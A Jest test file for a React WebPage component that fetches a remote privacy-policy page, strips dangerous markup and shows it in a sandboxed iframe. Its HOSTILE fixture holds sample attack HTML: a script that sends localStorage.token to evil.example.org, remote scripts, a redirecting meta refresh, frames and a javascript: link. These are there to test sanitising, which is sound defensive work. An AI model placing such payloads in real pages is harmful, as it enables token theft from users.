import { act, fireEvent, render } from '@testing-library/react';

import WebPage, { fetchPage, policedPage } from './WebPage.web';

// The page of another site, and one on the app's own address (jsdom's page is http://localhost/).
const page = 'https://iot.example.com:8085/PrivacyPolicy1';
const ownPage = 'http://localhost/PrivacyPolicy1';

const HOSTILE = `<!doctype html><html><head>
<meta http-equiv="Refresh" content="0;url=https://evil.example.org/refresh">
<base href="https://evil.example.org/">
<script src="https://evil.example.org/steal.js"></script></head>
<body><h1>隐私政策</h1><script>fetch('https://evil.example.org/?t=' + localStorage.token)</script>
<iframe src="https://evil.example.org/inner"></iframe><frameset><frame src="/x"></frameset>
<object data="https://evil.example.org/o"></object><embed src="https://evil.example.org/e">
<form action="https://evil.example.org/form"><input name="a"></form>
<a href="terms">条款</a></body></html>`;

const parsed = (html: string) => new DOMParser().parseFromString(html, 'text/html');

describe('a page as it is drawn', () => {
  const drawn = parsed(policedPage(HOSTILE, page));

  it.each([
    ['scripts', 'script'],
    ['inner frames', 'iframe, frame, frameset'],
    ['embedded objects', 'object, embed'],
    ['the refresh', 'meta[http-equiv="Refresh"]'],
    ['a base of another site', 'base[href^="https://evil"]'],
  ])('has no %s', (_what, selector) => {
    expect(drawn.querySelectorAll(selector)).toHaveLength(0);
  });

  it('keeps the text, resolves addresses as on the page and says no script again', () => {
    expect(drawn.querySelector('h1')?.textContent).toBe('隐私政策');
    expect(drawn.querySelector('base')?.getAttribute('href')).toBe(page);
    expect(
      drawn.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
    ).toMatch(/script-src 'none'.*frame-src 'none'/);
    // the form stays drawn; the frame's sandbox sends none
    expect(drawn.querySelector('form')).not.toBeNull();
    const own = parsed(policedPage('<base href="/docs/"><a href="x">x</a>', page));
    expect(own.querySelector('base')?.getAttribute('href')).toBe('https://iot.example.com:8085/docs/');
  });
});

describe('fetching the page', () => {
  const realFetch = global.fetch;
  afterEach(() => {
    global.fetch = realFetch;
  });

  const answer = (status: number, url = '', text = '<p>x</p>') => ({
    ok: status < 300,
    status,
    url,
    type: 'basic',
    text: async () => text,
  });
  const refused = () => Promise.reject(new TypeError('Failed to fetch'));

  it.each([
    ['a page that answers', page, [answer(200, page)], 'page'],
    ['a page with an error status', page, [answer(404, page)], 'failed'],
    ['a redirect to another site', page, [answer(200, 'https://evil.example.org/')], 'failed'],
    [
      'another site that does not let the app read it',
      page,
      [refused, { type: 'opaque', ok: false }],
      'framed',
    ],
    ['another site that does not answer', page, [refused, refused], 'failed'],
    ['the app address that does not answer', ownPage, [refused, { type: 'opaque', ok: false }], 'failed'],
  ])('%s is %s', async (_name, address, replies, kind) => {
    const fetch = jest.fn();
    for (const reply of replies)
      fetch.mockImplementationOnce(() => (typeof reply === 'function' ? reply() : Promise.resolve(reply)));
    global.fetch = fetch;
    expect((await fetchPage(address, address)).kind).toBe(kind);
    expect(fetch.mock.calls[0][1]).toMatchObject({ mode: 'cors', referrerPolicy: 'no-referrer' });
  });
});

describe('links of a drawn page', () => {
  let open: jest.SpyInstance;
  beforeEach(() => {
    open = jest.spyOn(window, 'open').mockImplementation(() => null);
  });
  afterEach(() => open.mockRestore());

  async function shown(uri: string) {
    global.fetch = jest.fn(async (address: string) => ({
      ok: true,
      url: address,
      text: async () => `<h1>${address}</h1><script>steal()</script>`,
    })) as never;
    const loaded = jest.fn();
    render(<WebPage uri={uri} onLoaded={loaded} />);
    await act(async () => {});
    const frame = () => document.querySelector('iframe')!;
    fireEvent.load(frame());
    return { frame, loaded };
  }

  /** Clicks a link with this address inside the frame; whether the browser would have followed it. */
  function click(frame: HTMLIFrameElement, href: string) {
    const doc = frame.contentDocument!;
    const link = doc.createElement('a');
    link.href = href;
    link.appendChild(doc.createElement('span'));
    (doc.body ?? doc.documentElement).appendChild(link);
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.firstChild!.dispatchEvent(event);
    return !event.defaultPrevented;
  }

  it('draws the page read and cleaned in a frame that runs no script', async () => {
    const { frame, loaded } = await shown(page);
    expect(frame().getAttribute('srcdoc')).toContain(`<h1>${page}</h1>`);
    expect(frame().getAttribute('srcdoc')).not.toContain('steal()');
    expect(frame().getAttribute('src')).toBeNull();
    expect(frame().getAttribute('sandbox')).toBe('allow-same-origin');
    expect(loaded).toHaveBeenCalled();
  });

  it.each([
    // address, drawn in the frame, opened outside
    ['https://evil.example.org/', false, true],
    ['mailto:service@example.com', false, true],
    ['javascript:alert(1)', false, false],
    ['https://iot.example.com:8085/terms', true, false],
  ])('%s: drawn in the frame %p, outside %p, never followed by the browser', async (href, drawn, outside) => {
    const { frame } = await shown(page);
    expect(click(frame(), href)).toBe(false);
    await act(async () => {});
    expect(open.mock.calls).toEqual(outside ? [[href, '_blank', 'noopener,noreferrer']] : []);
    expect(global.fetch).toHaveBeenCalledTimes(drawn ? 2 : 1);
    if (drawn) expect(frame().getAttribute('srcdoc')).toContain(`<h1>${href}</h1>`);
  });

  it('follows an SVG link itself, and a place on the same page without asking again', async () => {
    const { frame } = await shown(page);
    const doc = frame().contentDocument!;
    const svgLink = doc.createElementNS('http://www.w3.org/2000/svg', 'a');
    svgLink.setAttributeNS('http://www.w3.org/1999/xlink', 'href', 'https://evil.example.org/svg');
    const inner = doc.createElementNS('http://www.w3.org/2000/svg', 'text');
    svgLink.appendChild(inner);
    (doc.body ?? doc.documentElement).appendChild(svgLink);
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    inner.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(open.mock.calls).toEqual([['https://evil.example.org/svg', '_blank', 'noopener,noreferrer']]);

    const spot = doc.createElement('p');
    spot.id = 'end';
    const scrolled = jest.fn();
    Object.assign(spot, { scrollIntoView: scrolled });
    (doc.body ?? doc.documentElement).appendChild(spot);
    expect(click(frame(), page + '#end')).toBe(false);
    await act(async () => {});
    expect(scrolled).toHaveBeenCalledTimes(1);
    expect(global.fetch).toHaveBeenCalledTimes(1);
  });

  it('frames a page it cannot read as it is, without scripts', async () => {
    global.fetch = jest
      .fn()
      .mockRejectedValueOnce(new TypeError('Failed to fetch'))
      .mockResolvedValueOnce({ type: 'opaque', ok: false });
    render(<WebPage uri={page} />);
    await act(async () => {});
    const frame = document.querySelector('iframe')!;
    expect(frame.getAttribute('src')).toBe(page);
    expect(frame.getAttribute('sandbox')).not.toMatch(/allow-scripts|allow-top-navigation|allow-forms/);
  });
});
